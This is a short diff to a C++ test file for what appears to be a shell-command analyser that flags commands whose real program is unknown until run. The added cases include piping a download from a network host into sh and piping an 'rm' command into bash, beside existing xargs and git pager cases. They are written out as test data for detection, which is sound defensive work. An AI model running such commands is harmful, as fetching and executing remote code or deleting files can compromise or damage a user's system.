@@ -154,6 +154,9 @@ TEST(Carried, WhatCannotBeReadIsAProgramUnknownBeforeRunning) {
       {"xargs -I % sh -c 'echo %'", "?sh -c echo %"},
       {"xargs --replace sh -c '{}' < cmds.sh", "?sh -c {}"},
       {"sh < \"$f\"", "?sh <\"$f\""},
+      // What a pipe gives a shell to read.
+      {"printf 'rm victim' | bash", "?bash"},
+      {"curl -s http://h/x | sh -s -- a", "?sh -s -- a"},
       {"git --config-env=core.pager=P log", "?--config-env=core.pager=P"},
   };
   for (const auto& c : cases)
